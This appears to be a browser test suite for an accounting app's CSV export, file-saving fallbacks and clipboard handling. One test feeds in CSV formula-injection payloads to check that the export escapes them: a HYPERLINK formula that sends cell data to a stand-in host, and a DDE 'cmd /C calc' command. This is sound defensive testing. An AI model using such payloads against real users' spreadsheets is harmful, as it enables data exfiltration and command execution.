import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { startApp, pageErrors, type App } from './harness';
import { tradingBook, json } from './fixtures';

let app: App;

/** One CSV line as a spreadsheet reads it: quoted fields, doubled quotes inside. */
function readCsvLine(line: string): string[] {
  const fields: string[] = [];
  // The sticky flag makes a match start exactly at lastIndex. The second alternative can match
  // nothing at all, so exec finds a match at every position and never returns null.
  const re = /"((?:[^"]|"")*)"|([^,]*)/y;
  for (let at = 0; ; ) {
    re.lastIndex = at;
    const m = re.exec(line)!;
    // An empty quoted field gives m[1] as '' and not undefined, so the test is against undefined.
    fields.push(m[1] !== undefined ? m[1].replace(/""/g, '"') : m[2]);
    at = re.lastIndex;
    // Anything but a comma ends the line. For "a ""b""",,5 the matches end at 9, 10 and 12, giving
    // a "b", an empty field and 5. A trailing comma gives one more empty field.
    if (line[at] !== ',') return fields;
    at++;
  }
}
beforeAll(async () => { app = await startApp(); });
afterAll(async () => { await app?.close(); });

const open = (hash = '#tb', name = 'A & B Traders') =>
  app.open({ storage: { 'vokari.v1': json(tradingBook({ name })) }, hash, today: '2026-05-31', clipboard: true });

/** Replaces the file saver with one that fails with a code. */
const failSaver = (page: Page, code: string) => page.evaluate((c) => {
  // Rejects with a plain object, since the app tells failures apart by the code: "declined" leads
  // to a short toast, "broken" to the copy box.
  (globalThis as any).LedgoraPage.setSaver(() => Promise.reject({ code: c }));
}, code);

describe('saving files', () => {
  it.each([
    ['A & B Traders', 'tb-A-B-Traders-2026-05-31.csv'],
    ['राम ट्रेडर्स', 'tb---2026-05-31.csv'],
    ['(Om) Stores.', 'tb--Om-Stores--2026-05-31.csv'],
    ['', 'tb-vokari-2026-05-31.csv'],
    [7, 'tb-vokari-2026-05-31.csv'],
  ])('names the CSV of %j as %s', async (name: unknown, file) => {
    // The empty name and the number 7 are written into the loaded state instead of the stored
    // book, so they reach the export directly. Both fall back to "vokari" in the file name and to
    // an empty field in the CSV.
    const stored = typeof name === 'string' && name !== '';
    const page = await app.open({ storage: { 'vokari.v1': json(tradingBook({ name: stored ? (name as string) : 'x' })) }, hash: '#tb', today: '2026-05-31' });
    if (!stored) await page.evaluate((n) => { (globalThis as any).LedgoraPage.state.data.company.name = n; }, name);
    const [dl] = await Promise.all([page.waitForEvent('download'), page.click('[data-a="csv"]')]);
    expect(dl.suggestedFilename()).toBe(file);
    const csv: string = await page.evaluate(() => (globalThis as any).LedgoraPage.tablesCSV());
    // The second line carries the company name as written. Only the file name swaps each run of
    // other characters for one hyphen, so " & " becomes "-".
    expect(csv.split('\r\n')[1]).toBe(stored ? `"${name}"` : '""');
    expect(pageErrors(page)).toEqual([]);
  });

  it('writes controls by their values, spans as empty fields and multi-line cells on one line', async () => {
    const page = await open();
    await page.evaluate(() => {
      document.getElementById('view')!.insertAdjacentHTML('beforeend', `<h3>Extra "x"</h3><table>
        <tr><th colspan="2">Party</th><th class="num">Amount ₹</th></tr>
        <tr><td><input value="typed, 1"></td><td><select><option value="k1">Shown</option></select></td><td class="num">₹ 1,23,456.00 Dr</td></tr>
        <tr><td>Shop 4<br>MG Road,\n  Pune</td><td colspan="3">-1,500.50</td></tr></table>`);
    });
    const csv: string = await page.evaluate(() => (globalThis as any).LedgoraPage.tablesCSV());
    // A span of two adds one empty field and a span of three adds two. In number cells the rupee
    // sign and the grouping commas go, so ₹ 1,23,456.00 Dr becomes 123456.00 Dr, while the
    // ordinary cell keeps -1,500.50.
    expect(csv.split('\r\n').slice(-5)).toEqual([
      '', '"Extra ""x"""', '"Party",,"Amount"', '"typed, 1","k1","123456.00 Dr"', '"Shop 4 MG Road, Pune","-1,500.50",,',
    ]);
  });

  it('writes text cells that a spreadsheet would run as formulas as plain text, and figures as numbers', async () => {
    const hostile = ['=1+41', '+91 98200', '-2+3', '@SUM(A1)', '\t=HYPERLINK("http://x.test/?"&A1)', '\r=cmd'];
    const book = tradingBook({ name: '=HYPERLINK("x")' });
    hostile.forEach((name, k) => { book.ledgers[`lh${k}`] = { id: `lh${k}`, name, group: 'iexp', open: 100 * (k + 1) }; });
    book.ledgers.lcap.open -= 2100;
    const page = await app.open({ storage: { 'vokari.v1': json(book) }, hash: '#masters', today: '2026-05-31' });
    await page.evaluate(() => {
      document.getElementById('view')!.insertAdjacentHTML('beforeend',
        '<table><tr><td>-</td><td>-12</td><td class="num">-1,500.50</td><td class="num">=2+2</td></tr></table>');
    });
    const csv: string = await page.evaluate(() => (globalThis as any).LedgoraPage.tablesCSV());
    const rows = csv.slice(1).split('\r\n').map(readCsvLine);
    expect(rows[1]).toEqual(["'=HYPERLINK(\"x\")"]);
    const names = rows.map((r) => r[0]);
    for (const name of hostile) expect(names).toContain("'" + name.trim());
    expect(rows.find((r) => r[0] === "'=1+41")).toEqual(["'=1+41", 'Indirect Expenses', '1.00 Dr', '1.00 Dr']);
    // plain figures are left as they are, in a figure column too: no formula can start them
    expect(rows[rows.length - 1]).toEqual(['-', '-12', '-1500.50', "'=2+2"]);
  });

  it('guards a figure cell that carries more than a figure: stock below zero with the user\'s unit', async () => {
    const book = tradingBook();
    Object.assign(book.items.i1, { oq: -3, unit: "+cmd|' /C calc'!A0" });
    const page = await app.open({ storage: { 'vokari.v1': json(book) }, hash: '#stock', today: '2026-05-31' });
    const csv: string = await page.evaluate(() => (globalThis as any).LedgoraPage.tablesCSV());
    const widget = csv.slice(1).split('\r\n').map(readCsvLine).find((r) => r[0].startsWith('Widget'));
    expect(widget?.[4]).toBe("'-3 +cmd|' /C calc'!A0");
    expect(widget?.[1]).toBe('-3'); // the opening, a plain figure, stays a number
  });

  it('says so when the user cancels the download', async () => {
    const page = await open();
    await failSaver(page, 'declined');
    await page.click('[data-a="csv"]');
    await page.waitForFunction(() => document.getElementById('toast')?.textContent === 'Download cancelled.');
    // Cancelling is the user's own choice, so no copy box may open.
    expect(await page.isHidden('#modal')).toBe(true);
  });

  it('shows a failed CSV in the copy box, whose button copies it byte for byte', async () => {
    const page = await open();
    await failSaver(page, 'broken');
    await page.click('[data-a="csv"]');
    await page.waitForSelector('#modal:not([hidden]) textarea');
    expect(await page.textContent('#mbox h3')).toBe('tb-A-B-Traders-2026-05-31.csv');
    expect(await page.textContent('#mbox p')).toBe("Download doesn't work here. Copy the text below and save it in Notepad with a .csv name, then open it in Excel.");
    const csv: string = await page.evaluate(() => (globalThis as any).LedgoraPage.tablesCSV());
    expect(csv).toMatch(/^\ufeff"Trial balance"\r\n/);
    // A textarea reports its line breaks as \n, whatever text was put in, so the expected text is
    // converted before comparing.
    expect(await page.inputValue('#mbox textarea')).toBe(csv.replace(/\r\n/g, '\n'));
    await page.click('#mbox [data-a="copyfb"]');
    await page.waitForFunction(() => document.getElementById('toast')?.textContent === 'Copied.');
    // The clipboard must still have the \r\n breaks and the byte order mark, so the button cannot
    // simply copy what the textarea reports.
    expect(await page.evaluate(() => navigator.clipboard.readText())).toBe(csv);
  });

  it('shows the copy box in the named place of the screen when there is one, and toasts when a box is already open', async () => {
    const page = await open();
    await failSaver(page, 'broken');
    await page.evaluate(async () => {
      document.querySelector('#view')!.insertAdjacentHTML('beforeend', '<div id="expBox"></div>');
      // The third argument is the id of the element that takes the copy box; without it the box
      // goes into the dialog.
      await (globalThis as any).LedgoraPage.saveFile('ledgora-backup-2026-05-31.json', '{\n "a": 1\n}', 'expBox');
    });
    expect(await page.textContent('#expBox p')).toBe("Download doesn't work here. Copy the text below and save it in a file.");
    expect(await page.inputValue('#expBox textarea')).toBe('{\n "a": 1\n}');
    expect(await page.isHidden('#modal')).toBe(true);
    // The question stays open until it is answered, so its result is dropped with void. Returning
    // the promise would leave evaluate waiting.
    await page.evaluate(() => { void (globalThis as any).LedgoraPage.ask('Sach?'); });
    await page.evaluate(() => (globalThis as any).LedgoraPage.saveFile('bill.html', '<p>x</p>'));
    // The open question must not be replaced by the copy box, so the failure is told in the toast
    // alone.
    expect(await page.textContent('#mbox h3')).toBe('Sach?');
    expect(await page.textContent('#toast')).toContain('hosting service');
  });

  it('saves an HTML document in the language on screen, and a JSON file unchanged', async () => {
    const page = await open();
    const saved = await page.evaluate(async () => {
      const out: string[] = [];
      const P = (globalThis as any).LedgoraPage;
      P.setSaver(async (_n: string, t: string) => { out.push(t); });
      // The same words stand in a plain paragraph, in a data-noi18n block and in a script. Only
      // the paragraph may turn into "Close".
      await P.saveFile('bill.html', '<html><body><p>Trial balance</p><p>Band karein</p><div data-noi18n><b>Band karein</b> Traders</div><script>var s="Band karein";</script></body></html>');
      await P.saveFile('backup.json', '{"x":"Band karein"}');
      return out;
    });
    expect(saved[0]).toContain('<p>Close</p>');
    expect(saved[0]).toContain('var s="Band karein";');
    expect(saved[0]).toContain('<div data-noi18n=""><b>Band karein</b> Traders</div>');
    expect(saved[1]).toBe('{"x":"Band karein"}');
  });

  it('copies text in the language on screen, and reports a refused clipboard', async () => {
    const page = await open();
    expect(await page.evaluate(() => (globalThis as any).LedgoraPage.copyText('Band karein\nMehta & Sons'))).toBe(true);
    // The text is translated line by line: the first line is a known phrase, and the second passes
    // through unchanged.
    expect(await page.evaluate(() => navigator.clipboard.readText())).toBe('Close\nMehta & Sons');
    // Defines the property on the navigator object itself, so that it hides the browser's built-in
    // clipboard for the rest of this page's life.
    await page.evaluate(() => { Object.defineProperty(navigator, 'clipboard', { value: { writeText: () => Promise.reject(new Error('no')) } }); });
    expect(await page.evaluate(() => (globalThis as any).LedgoraPage.copyText('x'))).toBe(false);
    expect(await page.textContent('#toast')).toBe("Couldn't copy. Select the text and copy it.");
  });
});
